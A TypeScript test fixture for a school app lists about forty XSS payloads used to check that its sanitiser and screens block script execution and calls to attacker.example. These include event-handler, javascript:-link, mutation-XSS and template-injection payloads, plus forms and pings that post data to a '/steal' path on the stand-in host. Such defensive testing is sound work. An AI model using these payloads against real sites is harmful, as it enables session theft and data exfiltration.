/**
 * Markup a hostile or broken school service could put in any text the app shows. Every entry tries
 * to run `hostileRan()` or to reach `https://attacker.example/`; the unit tests pass each through
 * the sanitiser, the browser tests through every screen that shows service text, and both check that
 * nothing ran and nothing reached that host.
 */
export const HOSTILE_HOST = 'attacker.example';
const evil = (what: string) => `https://${HOSTILE_HOST}/${what}`;

export interface HostileMarkup {
  name: string;
  html: string;
}

export const HOSTILE_MARKUP: readonly HostileMarkup[] = [
  { name: 'a script element', html: 'Hola<script>hostileRan()</script>' },
  { name: 'a script from another host', html: `<script src="${evil('s.js')}"></script>Hola` },
  { name: 'an error handler on a picture', html: '<img src="nada.png" onerror="hostileRan()">' },
  { name: 'a load handler on an svg', html: '<svg onload="hostileRan()"><circle r="4"/></svg>' },
  { name: 'a click handler on bold text', html: '<b onclick="hostileRan()">clic</b>' },
  { name: 'a focus handler with autofocus', html: '<a href="#" autofocus onfocus="hostileRan()">x</a>' },
  { name: 'a pointer handler on a block', html: '<div onpointerenter="hostileRan()">pase</div>' },
  { name: 'a javascript: link', html: '<a href="javascript:hostileRan()">ver</a>' },
  { name: 'a javascript: link with tabs and case', html: '<a href="jav&#x09;aScRipt:hostileRan()">ver</a>' },
  { name: 'a data: page link', html: '<a href="data:text/html,<script>hostileRan()</script>">ver</a>' },
  {
    name: 'a data: svg picture with a script',
    html: '<img src="data:image/svg+xml,<svg onload=hostileRan()>">',
  },
  { name: 'a remote picture', html: `<img src="${evil('pixel.png')}" alt="p">` },
  { name: 'a remote picture set', html: `<img src="nada.png" srcset="${evil('pixel.png')} 2x">` },
  {
    name: 'a remote picture in a picture element',
    html: `<picture><source srcset="${evil('p.png')}"><img src="nada.png"></picture>`,
  },
  { name: 'a remote video poster', html: `<video poster="${evil('poster.png')}"></video>` },
  {
    name: 'a remote table background',
    html: `<table background="${evil('bg.png')}"><tr><td>x</td></tr></table>`,
  },
  {
    name: 'a remote picture in an inline style',
    html: `<div style="background:url(${evil('bg.png')})">x</div>`,
  },
  { name: 'an svg image from another host', html: `<svg><image href="${evil('i.png')}"/></svg>` },
  { name: 'an svg use of another host', html: `<svg><use href="${evil('s.svg#x')}"/></svg>` },
  {
    name: 'an svg animate that writes a javascript: link',
    html: '<svg><a><animate attributeName="href" to="javascript:hostileRan()"/><text y="10">x</text></a></svg>',
  },
  {
    name: 'an svg foreignObject with a script',
    html: '<svg><foreignObject><script>hostileRan()</script></foreignObject></svg>',
  },
  {
    name: 'a MathML namespace confusion',
    html: '<math><mtext><table><mglyph><style><img src=x onerror=hostileRan()></style></mglyph></table></mtext></math>',
  },
  {
    name: 'an svg style that breaks out',
    html: '<svg></p><style><a id="</style><img src=1 onerror=hostileRan()>">',
  },
  {
    name: 'a noscript mutation',
    html: '<noscript><p title="</noscript><img src=x onerror=hostileRan()>"></noscript>',
  },
  { name: 'a style mutation', html: '<style><img src=x onerror=hostileRan()></style>x' },
  { name: 'a template mutation', html: '<template><img src=x onerror=hostileRan()></template>x' },
  { name: 'a frame with srcdoc', html: '<iframe srcdoc="<script>parent.hostileRan()</script>"></iframe>' },
  { name: 'a frame of another host', html: `<iframe src="${evil('frame.html')}"></iframe>` },
  { name: 'an object', html: `<object data="${evil('x.swf')}"></object>` },
  { name: 'an embed', html: `<embed src="${evil('x.swf')}">` },
  { name: 'a base element', html: `<base href="${evil('')}"><a href="x">x</a>` },
  { name: 'a meta refresh', html: `<meta http-equiv="refresh" content="0;url=${evil('away')}">` },
  {
    name: 'a form that posts elsewhere',
    html: `<form action="${evil('steal')}"><button>Enviar</button></form>`,
  },
  { name: 'a button that submits elsewhere', html: `<button formaction="${evil('steal')}">Enviar</button>` },
  {
    name: 'a link that pings another host',
    html: `<a href="https://colegio.example/" ping="${evil('ping')}">x</a>`,
  },
  { name: 'a remote style sheet', html: `<link rel="stylesheet" href="${evil('s.css')}">x` },
  {
    name: 'an svg link to another host',
    html: `<svg width="60" height="20"><a href="${evil('away')}"><text y="15">ver</text></a></svg>`,
  },
  {
    name: 'an svg xlink link to another host',
    html: `<svg width="60" height="20" xmlns:xlink="http://www.w3.org/1999/xlink"><a xlink:href="${evil('away')}"><text y="15">ver</text></a></svg>`,
  },
  {
    name: 'an image map area to another host',
    html: `<img src="nada.png" usemap="#mapa" width="60" height="20"><map name="mapa"><area shape="rect" coords="0,0,60,20" href="${evil('away')}"></map>`,
  },
  {
    name: 'a MathML link to another host',
    html: `<math><mi href="${evil('away')}">x</mi></math>`,
  },
  { name: 'a template expression', html: '{{constructor.constructor("hostileRan()")()}}' },
  {
    name: 'an unclosed comment hiding a handler',
    html: '<!--<img src="--><img src=x onerror=hostileRan()//">',
  },
];
